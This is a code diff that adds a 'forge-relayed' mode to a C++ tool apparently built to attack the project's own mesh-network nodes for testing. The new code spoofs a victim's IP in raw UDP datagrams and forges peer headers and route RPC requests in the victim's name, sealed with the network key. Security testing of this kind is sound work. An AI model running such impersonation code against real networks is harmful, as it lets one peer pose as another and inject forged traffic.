@@ -33,6 +33,14 @@
 //       the client handshake on each with this node's own identity (for
 //       instance a wrong network secret), dropping whatever comes of it;
 //       with --rounds the program ends after R rounds
+//   forge-relayed --victim-ip A --target IP:PORT[,IP:PORT...] [--via ID]
+//       sends, over its own connection toward the owner of each target (to
+//       neighbour ID when given, else to the next hop), a
+//       UDP datagram from A's address whose peer header names the peer at A
+//       as sender with forward counter 2 (as if relayed), sealed with the
+//       network key; and to each such owner an RPC request in A's name (a
+//       method OspfRouteRpc does not have, so that nothing changes there);
+//       "sent" counts what was handed to a connection
 //   punch-at --target IP:PORT
 //       asks every peer it has a route to for punch jobs aimed at A:P (UDP
 //       cone and hard-symmetric, TCP); "sent" counts the jobs a peer took
@@ -45,6 +53,7 @@
 #include <iostream>
 #include <optional>
 #include <random>
+#include <set>
 #include <sstream>
 #include <string>
 #include <thread>
@@ -53,12 +62,15 @@
 #include <boost/asio.hpp>
 
 #include "async/timeout.h"
+#include "base/byte_order.h"
+#include "base/checksum.h"
 #include "crypto/base64.h"
 #include "crypto/primitives.h"
 #include "gateway/kcp_proxy.h"
 #include "gateway/quic_proxy.h"
 #include "gateway/quic_proxy_src.h"
 #include "instance/instance.h"
+#include "peers/core/packet_cipher.h"
 #include "pb/peer_rpc.pb.h"
 #include "proto/convert.h"
 #include "route/peer_route.h"
@@ -79,7 +91,7 @@ int usage() {
   std::cerr << "usage:\n  tessarin-hostile-peer keygen\n"
                "  tessarin-hostile-peer run --config FILE.toml --attack NAME [--network N] [--fake-id ID] "
                "[--victim-ip A] [--host-id H --entry-id E] [--target IP:PORT,... --client-ip A] "
-               "[--url URL --dials N --rounds R]\n";
+               "[--url URL --dials N --rounds R] [--via ID]\n";
   return 2;
 }
 
@@ -88,7 +100,7 @@ struct Args {
   int dials = 10;
   std::optional<int> rounds;
   std::vector<std::string> attacks;
-  std::optional<uint32_t> fake_id, host_id, entry_id;
+  std::optional<uint32_t> fake_id, host_id, entry_id, via;
   std::optional<asio::ip::address_v4> victim_ip;
   std::optional<asio::ip::address_v4> client_ip;
   std::vector<asio::ip::tcp::endpoint> targets;
@@ -169,6 +181,29 @@ struct Attacker {
     co_return answered ? 1 : 0;
   }
 
+  // The peer packets of a route-service request in `from`'s name to `to`
+  // (method `method` of OspfRouteRpc, in network `domain`).
+  rpc::RpcResult<std::vector<tunnel::ZCPacket>> route_rpc_pieces(uint32_t from, uint32_t to, const std::string& domain,
+                                                                 uint8_t method, const ppb::SyncRouteInfoRequest& req) {
+    pb::common::RpcRequest frame;
+    frame.request = req.encode_to_vec();
+    frame.timeout_ms = 800;
+    const auto body = frame.encode_to_vec();
+    rpc::RpcPacketInfo info;
+    info.from_peer = from;
+    info.to_peer = to;
+    info.transaction_id = static_cast<int64_t>(rng() >> 1);
+    info.descriptor.domain_name = domain;
+    info.descriptor.proto_name = std::string(Svc::kName);
+    info.descriptor.service_name = std::string(Svc::kName);
+    info.descriptor.method_index = method;
+    info.body = body;
+    info.is_request = true;
+    info.compression_info.algo = rpc::kAlgoNone;
+    info.compression_info.accepted_algo = rpc::kAlgoNone;
+    return rpc::build_rpc_pieces(info);
+  }
+
   asio::awaitable<int> inject_foreign() {
     if (args.network.empty() || !args.fake_id) co_return 0;
     int sent = 0;
@@ -184,23 +219,7 @@ struct Attacker {
       links.peer_conn_infos.push_back({.peer_id = ppb::PeerIdVersion{.peer_id = *args.fake_id, .version = kVersionJump},
                                        .connected_peer_ids = {*entry_id}});
       req.conn_info = std::move(links);
-      pb::common::RpcRequest frame;
-      frame.request = req.encode_to_vec();
-      frame.timeout_ms = 800;
-      const auto body = frame.encode_to_vec();
-      rpc::RpcPacketInfo info;
-      info.from_peer = *args.fake_id;
-      info.to_peer = *entry_id;
-      info.transaction_id = static_cast<int64_t>(rng() >> 1);
-      info.descriptor.domain_name = args.network;
-      info.descriptor.proto_name = std::string(Svc::kName);
-      info.descriptor.service_name = std::string(Svc::kName);
-      info.descriptor.method_index = 1;
-      info.body = body;
-      info.is_request = true;
-      info.compression_info.algo = rpc::kAlgoNone;
-      info.compression_info.accepted_algo = rpc::kAlgoNone;
-      auto pieces = rpc::build_rpc_pieces(info);
+      auto pieces = route_rpc_pieces(*args.fake_id, *entry_id, args.network, 1, req);
       if (!pieces) continue;
       for (auto& piece : *pieces) {
         auto carrier = tunnel::ZCPacket::new_for_foreign_network(args.network, *entry_id, piece);
@@ -279,6 +298,72 @@ struct Attacker {
     co_return opened;
   }
 
+  // The network key's cipher, as the node's own hub holds it.
+  std::shared_ptr<peers::PacketCipher> cipher;
+
+  peers::PacketCipher& network_cipher() {
+    if (!cipher) {
+      auto ctx = inst->global_ctx();
+      const auto flags = ctx->flags_snapshot();
+      cipher = flags->enable_encryption
+                   ? peers::create_encryptor(flags->encryption_algorithm, ctx->derive_key_128(), ctx->derive_key_256())
+                   : peers::create_null_cipher();
+    }
+    return *cipher;
+  }
+
+  // An IPv4/UDP datagram (no UDP checksum).
+  static std::vector<uint8_t> udp_datagram(const asio::ip::address_v4& src, const asio::ip::tcp::endpoint& dst,
+                                           uint16_t sport, std::string_view text) {
+    std::vector<uint8_t> p(28 + text.size());
+    p[0] = 0x45;
+    store_u16_be(p.data() + 2, uint16_t(p.size()));
+    p[8] = 64;
+    p[9] = 17;
+    store_u32_be(p.data() + 12, src.to_uint());
+    store_u32_be(p.data() + 16, dst.address().to_v4().to_uint());
+    store_u16_be(p.data() + 10, internet_checksum(std::span(p).first(20)));
+    store_u16_be(p.data() + 20, sport);
+    store_u16_be(p.data() + 22, dst.port());
+    store_u16_be(p.data() + 24, uint16_t(8 + text.size()));
+    std::copy(text.begin(), text.end(), p.begin() + 28);
+    return p;
+  }
+
+  // Names `from` as the sender, as if relayed once already, sealed with the
+  // network key, to the next hop toward `to`; true when a connection took it.
+  asio::awaitable<bool> send_as_relayed(tunnel::ZCPacket packet, uint32_t to) {
+    packet.mut_peer_manager_header()->set_forward_counter(2);
+    if (!network_cipher().encrypt(packet)) co_return false;
+    auto gw = args.via ? args.via : pm().peer_map().get_gateway_peer_id(to, peers::NextHopPolicy::LeastHop);
+    if (!gw) co_return false;
+    auto r = co_await pm().peer_map().send_msg_directly(std::move(packet), *gw);
+    co_return r.has_value();
+  }
+
+  asio::awaitable<int> forge_relayed() {
+    auto v = find_victim();
+    if (!v || !args.victim_ip) co_return 0;
+    int sent = 0;
+    std::set<uint32_t> owners;
+    for (const auto& target : args.targets) {
+      auto owner = route().get_peer_id_by_ipv4(target.address().to_v4());
+      if (!owner || *owner == inst->my_peer_id()) continue;
+      owners.insert(*owner);
+      auto packet = tunnel::ZCPacket::new_with_payload(udp_datagram(*args.victim_ip, target, 40000, "forged"));
+      packet.fill_peer_manager_hdr(v->first, *owner, tunnel::PacketType::Data);
+      if (co_await send_as_relayed(std::move(packet), *owner)) ++sent;
+    }
+    for (uint32_t owner : owners) {
+      auto pieces = route_rpc_pieces(v->first, owner, inst->global_ctx()->get_network_identity().network_name, 200,
+                                     ppb::SyncRouteInfoRequest{});
+      if (!pieces) continue;
+      for (auto& piece : *pieces)
+        if (co_await send_as_relayed(std::move(piece), owner)) ++sent;
+    }
+    co_return sent;
+  }
+
   uint64_t punch_bytes = 0;
 
   template <class M>
@@ -333,6 +418,7 @@ struct Attacker {
     if (attack == "kcp-stream") co_return co_await streams(false);
     if (attack == "quic-stream") co_return co_await streams(true);
     if (attack == "punch-at") co_return co_await punch_at();
+    if (attack == "forge-relayed") co_return co_await forge_relayed();
     if (attack == "inject-foreign") co_return co_await inject_foreign();
     if (attack == "forge-requester") co_return co_await forge_requester();
     if (attack == "hijack") co_return co_await hijack();
@@ -361,6 +447,8 @@ std::optional<Args> parse(int argc, char** argv) {
       a.fake_id = static_cast<uint32_t>(std::stoul(v));
     } else if (k == "--host-id") {
       a.host_id = static_cast<uint32_t>(std::stoul(v));
+    } else if (k == "--via") {
+      a.via = static_cast<uint32_t>(std::stoul(v));
     } else if (k == "--entry-id") {
       a.entry_id = static_cast<uint32_t>(std::stoul(v));
     } else if (k == "--client-ip") {
@@ -391,7 +479,7 @@ std::optional<Args> parse(int argc, char** argv) {
   if (a.attacks.empty()) return std::nullopt;
   for (const auto& one : a.attacks)
     if (one != "inject-foreign" && one != "forge-requester" && one != "hijack" && one != "kcp-stream" &&
-        one != "quic-stream" && one != "dial" && one != "punch-at") {
+        one != "quic-stream" && one != "dial" && one != "punch-at" && one != "forge-relayed") {
       return std::nullopt;
     }
   return a;
